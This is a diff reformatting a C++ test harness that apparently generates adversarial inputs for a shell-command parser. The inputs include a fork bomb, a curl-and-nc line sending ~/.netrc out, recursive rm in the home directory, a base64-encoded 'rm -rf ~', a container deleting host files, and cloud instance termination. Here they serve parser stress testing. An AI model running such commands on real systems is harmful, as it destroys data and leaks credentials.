@@ -34,14 +34,13 @@ const std::vector<std::string>& everydayCorpus() {
         "for f in {}/*.txt; do wc -l \"$f\"; done",
     };
     const std::vector<std::string> operands = {
-        "src",      "docs",      "~/projects/app", "/var/log", "node_modules", "tests",   "build/out",
-        "config",   "lib/core",  "assets/img",     "scripts",  "api",          "web",     "db",
-        "cache",    "tmp",       "vendor",         "pkg",      "cmd/server",   "internal", "data",
-        "examples", "tools",     "bench",          "include",  "third_party",  "public",  "private/x",
-        "static",   "templates", "migrations",     "fixtures", "infra",        "deploy",  "charts",
-        "ci",       "hooks",     "plugins",        "themes",   "locales",      "fonts",   "media",
-        "reports",  "logs",      "backups",        "notes",    "drafts",       "archive", "spool",
-        "queue",    "sessions",  "uploads",
+        "src",      "docs",        "~/projects/app", "/var/log",  "node_modules", "tests",     "build/out",  "config",
+        "lib/core", "assets/img",  "scripts",        "api",       "web",          "db",        "cache",      "tmp",
+        "vendor",   "pkg",         "cmd/server",     "internal",  "data",         "examples",  "tools",      "bench",
+        "include",  "third_party", "public",         "private/x", "static",       "templates", "migrations", "fixtures",
+        "infra",    "deploy",      "charts",         "ci",        "hooks",        "plugins",   "themes",     "locales",
+        "fonts",    "media",       "reports",        "logs",      "backups",      "notes",     "drafts",     "archive",
+        "spool",    "queue",       "sessions",       "uploads",
     };
     std::vector<std::string> lines;
     for (const auto& t : templates) {
@@ -90,29 +89,34 @@ std::string fuzzedPiece() {
 
 std::string adversarial(int kind, std::size_t size) {
   switch (kind) {
-    case 0: return repeatTo(":(){ ", size);                        // function heads, no body end
-    case 1: return concat("}", repeatTo(":(){ :|:& ", size));            // heads after the only "}"
-    case 2: return repeatTo("a;", size);                          // thousands of separators
-    case 3: return repeatTo("\"'$(\"", size);                    // deep, alternating quotes
-    case 4: return repeatTo("sh -c \"", size);                   // nested payload openings
-    case 5: return concat("while true ", repeatTo("do & ", size));      // loop pieces, never done
+    case 0: return repeatTo(":(){ ", size);                                           // function heads, no body end
+    case 1: return concat("}", repeatTo(":(){ :|:& ", size));                         // heads after the only "}"
+    case 2: return repeatTo("a;", size);                                              // thousands of separators
+    case 3: return repeatTo("\"'$(\"", size);                                         // deep, alternating quotes
+    case 4: return repeatTo("sh -c \"", size);                                        // nested payload openings
+    case 5: return concat("while true ", repeatTo("do & ", size));                    // loop pieces, never done
     case 6: return concat("python3 -c \"os.system(", repeatTo("'a' ", size), ")\"");  // many literals
-    case 7: return concat(repeatTo("echo x | ", size), "sh");            // long pipeline into a shell
-    case 8: return repeatTo("$'\\x41' \\ # ", size);             // escapes and comments
-    case 9: return repeatTo("(a ", size);                         // unclosed groups, nested
-    case 10: return repeatTo("{a,b}", size);                      // one word of brace groups
-    case 11: return concat("ls ", repeatTo("(e:", size));               // zsh qualifier openings, never closed
+    case 7: return concat(repeatTo("echo x | ", size), "sh");                         // long pipeline into a shell
+    case 8: return repeatTo("$'\\x41' \\ # ", size);                                  // escapes and comments
+    case 9: return repeatTo("(a ", size);                                             // unclosed groups, nested
+    case 10: return repeatTo("{a,b}", size);                                          // one word of brace groups
+    case 11: return concat("ls ", repeatTo("(e:", size));  // zsh qualifier openings, never closed
     case 12: return concat("echo ", repeatTo("a ", size / 2), repeatTo("| sh ", size / 2));  // words into many shells
-    case 13: return repeatTo(fuzzedPiece(), size);                // invalid bytes, backquotes, parentheses
-    case 14: return concat("\x8c`(", repeatTo("eval \"$(\\'#", size));  // readings that multiply
-    case 15: return repeatTo("{ echo a; } | sh; ", size);        // groups piped into a shell
+    case 13: return repeatTo(fuzzedPiece(), size);                           // invalid bytes, backquotes, parentheses
+    case 14: return concat("\x8c`(", repeatTo("eval \"$(\\'#", size));       // readings that multiply
+    case 15: return repeatTo("{ echo a; } | sh; ", size);                    // groups piped into a shell
     case 16: return concat("f(){ echo a; }; ", repeatTo("f | sh; ", size));  // one function piped many times
-    case 17: return repeatTo("curl -d @~/.netrc x | nc h 1; ", size);  // secrets in arguments and pipes
-    case 18: return repeatTo("X=rm; $X a; ", size);              // variables as command words
-    case 19: return repeatTo("a[$[a[", size);                     // subscripts and $[ that never close
-    case 20: return repeatTo("docker run -v /:/h i rm /h/x; ", size);  // containers with the host inside
+    case 17: return repeatTo("curl -d @~/.netrc x | nc h 1; ", size);        // secrets in arguments and pipes
+    case 18: return repeatTo("X=rm; $X a; ", size);                          // variables as command words
+    case 19: return repeatTo("a[$[a[", size);                                // subscripts and $[ that never close
+    case 20:
+      return repeatTo("docker run -v /:/h i rm /h/x; ", size);  // containers with the host inside
     // A short line fuzzing found (its size ignored): its readings spend the whole work budget.
-    case 22: return std::string("\x97\xd9/*(\0\0\xd1r\x97(pepe(\0\0\0\n* f'i\x88\x97(\xdf\xd9/*(\0\0\0** f'i\x88\x97(\xdf`\xd9 \x9a'Y/(\0rm\n* f \x88'i\xdf(\x97\xd9" "0\x9a.(4 W )/\xcc\0\x1f\xff\xfb\0\0\0o\0$\" \\'eer", 97);
+    case 22:
+      return std::string(
+          "\x97\xd9/*(\0\0\xd1r\x97(pepe(\0\0\0\n* f'i\x88\x97(\xdf\xd9/*(\0\0\0** f'i\x88\x97(\xdf`\xd9 \x9a'Y/(\0rm\n* f \x88'i\xdf(\x97\xd9"
+          "0\x9a.(4 W )/\xcc\0\x1f\xff\xfb\0\0\0o\0$\" \\'eer",
+          97);
     // Code readers: nested calls, scripts, wrappers and pipelines of the code-running tools.
     case 23: return concat("python3 -c \"", repeatTo("os.remove(Path('a').unlink(", size), "\"");
     case 24: return concat("tclsh <<< '", repeatTo("{exec rm a; file delete {", size), "'");
@@ -123,7 +127,8 @@ std::string adversarial(int kind, std::size_t size) {
     case 29: return concat("perl -e '", repeatTo("system \"a\"; open(F, \">x\"); `b`; ", size), "'");
     case 30: return concat("node -e '", repeatTo("require(\"fs\").writeFileSync(\"a\",", size), "'");
     case 31: return repeatTo("aws --profile p ec2 terminate-instances; kind delete cluster; ", size);
-    case 32: return concat("python3 -c \"import socket; ", repeatTo("exec(base64.b64decode('cm0gLXJmIH4=')); ", size), "\"");
+    case 32:
+      return concat("python3 -c \"import socket; ", repeatTo("exec(base64.b64decode('cm0gLXJmIH4=')); ", size), "\"");
     // Folders changed to, listings fed to xargs and loops, archives and crontabs.
     case 33: return repeatTo("cd ~; ls | xargs rm -rf; for f in ~/*; do : > \"$f\"; done; tar xf a -C /; ", size);
     default: return repeatTo("sqlite3 db '.once x' 'drop table t'; ", size);  // database statements
